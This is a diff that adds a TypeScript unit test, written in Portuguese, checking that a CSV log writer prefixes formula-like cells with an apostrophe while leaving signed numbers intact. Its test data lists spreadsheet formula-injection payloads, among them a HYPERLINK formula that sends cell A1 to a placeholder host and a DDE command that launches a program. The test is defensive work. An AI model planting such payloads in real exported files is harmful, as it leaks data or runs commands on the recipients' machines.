@@ -34,6 +34,24 @@ describe('registro de execução', () => {
     expect(csv.subarray(3).toString('utf8')).toBe('ordem;nome;motivo\r\n"1";"ALFA ""A"" LTDA";""\r\n"2";"ÇÃO";""');
   });
 
+  it('um texto que a planilha leria como fórmula ganha um apóstrofo; números com sinal ficam como estão', () => {
+    const celulas: [unknown, string][] = [
+      ['=HYPERLINK("http://x.example/?"&A1,"Clique")', `"'=HYPERLINK(""http://x.example/?""&A1,""Clique"")"`],
+      ['+1+1', `"'+1+1"`],
+      ['-2+3', `"'-2+3"`],
+      ['@SUM(1+1)', `"'@SUM(1+1)"`],
+      ["=cmd|' /C calc'!A0", `"'=cmd|' /C calc'!A0"`],
+      ['\t=1', `"'\t=1"`],
+      ['\r=1', `"'\r=1"`],
+      ['-1.234,56', '"-1.234,56"'],
+      [-7.5, '"-7.5"'],
+      ['+55 11 5555-0000', `"'+55 11 5555-0000"`],
+      ['ALFA = BETA', '"ALFA = BETA"'],
+    ];
+    const r = gravarRegistro({ prefixo: 'troca', log: [], colunas: ['nome'], linhas: celulas.map(([v]) => [v]) }, pastaTemporaria());
+    expect(readFileSync(r.csv, 'utf8').slice(1).split('\r\n')).toEqual(['nome', ...celulas.map(([, campo]) => campo)]);
+  });
+
   it('dois registros do mesmo tipo no mesmo milissegundo não se sobrescrevem', () => {
     const pasta = pastaTemporaria();
     const em = new Date(Date.UTC(2026, 2, 5, 14, 7, 9, 312));
